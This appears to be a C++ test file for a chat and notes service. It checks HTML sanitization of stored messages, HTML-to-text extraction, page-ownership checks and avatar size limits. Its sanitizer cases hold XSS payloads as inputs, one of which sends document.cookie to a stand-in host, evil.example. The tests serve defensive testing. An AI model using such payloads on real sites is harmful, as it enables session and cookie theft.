// What one client stores and another page later shows or follows: markup in stored messages,
// a document's parent, the avatar's size.
#include "conversations/client_message_html.hpp"
#include "service_fixture.hpp"

namespace tessaro::service::testing {
namespace {

class ClientInput : public ::testing::Test {
 protected:
  static TestService::Options roomy() {
    TestService::Options options;
    // 8 MB leaves room for a 4 MB avatar plus the JSON around it, so the over-size case is refused
    // by the avatar limit and not by the body limit.
    options.max_body_bytes = 8 * 1024 * 1024;  // room for the largest avatar accepted
    return options;
  }

  // Members initialise in declaration order, so the service exists before the two sign-ins use it.
  TestService service{roomy()};
  std::string alice = service.sign_in("13600000001");
  std::string bob = service.sign_in("13600000002");
};

// Whatever markup a client sends, reading it back gives text the service produced: scripts, frames
// and event handlers are dropped with their content or attributes, paragraphs become line breaks,
// and character references come back re-escaped.
TEST_F(ClientInput, StoredMessagesReachThePageAsTextTheServiceRendered) {
  struct Case {
    const char* name;
    const char* sent;
    const char* shown;
  } cases[] = {
      {"the interface's escaped text", "a &lt; b &amp;&amp; c &gt; d",
       "a &lt; b &amp;&amp; c &gt; d"},
      {"an image with a handler", "<img src=x onerror=\"alert(document.cookie)\">看图", "看图"},
      {"a script", "前<script>fetch('//evil.example/'+document.cookie)</script>后", "前后"},
      {"a javascript link", "<a href=\"javascript:alert(1)\">点我</a>", "点我"},
      {"paragraphs and breaks", "<p>第一行</p><p>第二行<br>第三行</p>",
       "第一行<br>第二行<br>第三行"},
      {"a frame", "<iframe src=\"https://evil.example\"></iframe>", ""},
      {"character references", "&#60;b&#x3E; &quot;引号&quot;", "&lt;b&gt; &quot;引号&quot;"},
  };
  json content = json::array();
  for (const auto& c : cases) content.push_back({{"role", "user"}, {"message_html", c.sent}});
  content.push_back({{"role", "assistant"}, {"message_html", "<b onmouseover=\"x()\">答</b>"}});
  const Reply created = service.post("/api/vip/lumo_chat/add_chat",
                                     {{"chat_title", "导入"}, {"chat_content", content}}, alice);
  ASSERT_EQ(created.status(), 200) << created.text;

  const Reply opened = service.post("/api/vip/lumo_chat/get_chat_messages_html_by_id",
                                    {{"chat_id", created.body["chat_id"]}}, alice);
  ASSERT_EQ(opened.status(), 200) << opened.text;
  const json& records = opened.body["Result"];
  // One record per sent message, in sending order, plus the assistant's at the end.
  ASSERT_EQ(records.size(), std::size(cases) + 1);
  for (size_t i = 0; i < std::size(cases); ++i) {
    SCOPED_TRACE(cases[i].name);
    EXPECT_EQ(records[i]["message_html"], cases[i].shown);
    EXPECT_EQ(records[i]["role"], "user");
  }
  EXPECT_EQ(records.back()["message_html"], "答");
  EXPECT_EQ(records.back()["role"], "assistant");
}

// Tags are stripped, script and style content is removed whatever the letter case, list items and
// paragraphs become newlines, and runs of blank lines collapse to one blank line. A numeric
// reference to a surrogate becomes a fixed three-byte sequence, an unknown named reference stays
// as written, and a script never closed drops everything after it.
TEST(MessageText, TheTextOfAFragment) {
  using conversations::html_message_text;
  struct Case {
    const char* html;
    const char* text;
  } cases[] = {
      {"纯文本", "纯文本"},
      {"a <b>粗</b> c", "a 粗 c"},
      {"1 < 2 and 3 > 2", "1 < 2 and 3 > 2"},
      {"<p title=\"a>b\">属性里的 &gt;</p>", "属性里的 >"},
      {"<!-- <p>注释</p> -->可见", "可见"},
      {"<STYLE>p{color:red}</STYLE><Script>x()</Script>正文", "正文"},
      {"<ul><li>一</li><li>二</li></ul>", "一\n二"},
      {"<p>a</p>\n\n\n\n<p>b</p>", "a\n\nb"},
      {"&#128512;&#xD800;&unknown;", "\xF0\x9F\x98\x80\xEF\xBF\xBD&unknown;"},
      {"<script>never closed", ""},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(html_message_text(c.html), c.text) << c.html;
  }
}

TEST_F(ClientInput, ADocumentCanOnlyBePlacedUnderTheUsersOwnDocuments) {
  const auto create = [&](const std::string& token, const json& parent) {
    return service.post("/api/vip/lumo_note/create_view",
                        {{"name", "页面"}, {"layout", "default"}, {"parent_view_id", parent}},
                        token);
  };
  // The first item of the database has the number the interface sends for the top level: a
  // parent of that number is the top level for everyone, so Bob's page is his second one.
  ASSERT_EQ(create(bob, 1).status(), 200);
  const Reply bobs = create(bob, 1);
  ASSERT_EQ(bobs.status(), 200) << bobs.text;
  const int64_t bobs_page = bobs.body["view_id"];
  ASSERT_NE(bobs_page, 1);
  const Reply alices = create(alice, 1);
  ASSERT_EQ(alices.status(), 200) << alices.text;
  const int64_t alices_page = alices.body["view_id"];
  // A conversation id is refused as a parent even for its owner.
  const int64_t chat = service
                           .post("/api/vip/lumo_chat/add_chat",
                                 {{"chat_title", "对话"}, {"chat_content", json::array()}}, alice)
                           .body["chat_id"];

  // Parents 1 and 0 both mean the top level. Every other refusal gives the same 404 and message
  // and returns no view_id, whether the id belongs to someone else, names another kind of item or
  // was never issued.
  struct Case {
    const char* name;
    json parent;
    int status;
  } cases[] = {
      {"the top level the interface sends", 1, 200},
      {"no parent", 0, 200},
      {"her own page", alices_page, 200},
      {"another user's page", bobs_page, 404},
      {"her own conversation", chat, 404},
      {"a number never given", alices_page + 1000, 404},
      {"a negative number", -5, 404},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const Reply reply = create(alice, c.parent);
    EXPECT_EQ(reply.status(), c.status) << reply.text;
    if (c.status != 200) {
      EXPECT_EQ(reply.message(), "上级页面不存在");
      EXPECT_FALSE(reply.body.contains("view_id"));
    }
  }
  // Refused pages were not made: she has her first page and the three allowed ones.
  const Reply listed = service.post("/api/vip/lumo_note/get_private_views", json::object(), alice);
  EXPECT_EQ(listed.body["Views"].size(), 4u) << listed.text;
  // Bob's page shows no child of hers.
  const json bobs_list =
      service.post("/api/vip/lumo_note/get_private_views", json::object(), bob).body["Views"];
  // Bob's two pages are both his own, and none of Alice's attempts added anything under his.
  EXPECT_EQ(bobs_list.size(), 2u);
}

TEST_F(ClientInput, AnAvatarHasASizeLimit) {
  const std::string prefix = "data:image/png;base64,";
  // Builds a data URL of exactly `total` bytes, so `total` must be at least the 22-byte prefix.
  const auto avatar_of = [&](size_t total) {
    return prefix + std::string(total - prefix.size(), 'A');
  };
  struct Case {
    const char* name;
    size_t bytes;
    int status;
  } cases[] = {
      {"a small picture", 1000, 200},
      {"exactly 4 MB", 4 * 1024 * 1024, 200},
      {"one byte more", 4 * 1024 * 1024 + 1, 400},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const Reply reply =
        service.post("/api/vip/update_avatar", {{"newAvatar", avatar_of(c.bytes)}}, alice);
    EXPECT_EQ(reply.status(), c.status) << reply.message();
    if (c.status == 400) {
      EXPECT_NE(reply.message().find("头像图片过大"), std::string::npos);
    }
  }
  const Reply profile = service.post("/api/vip/user_profile", json::object(), alice);
  // The cases run in order, so the stored avatar is the exact-limit one, showing that the refused
  // upload left it in place.
  EXPECT_EQ(profile.body["UserProfile"]["avatar"].get<std::string>().size(), 4u * 1024 * 1024)
      << "the refused one did not replace the last accepted picture";
}

}  // namespace
}  // namespace tessaro::service::testing
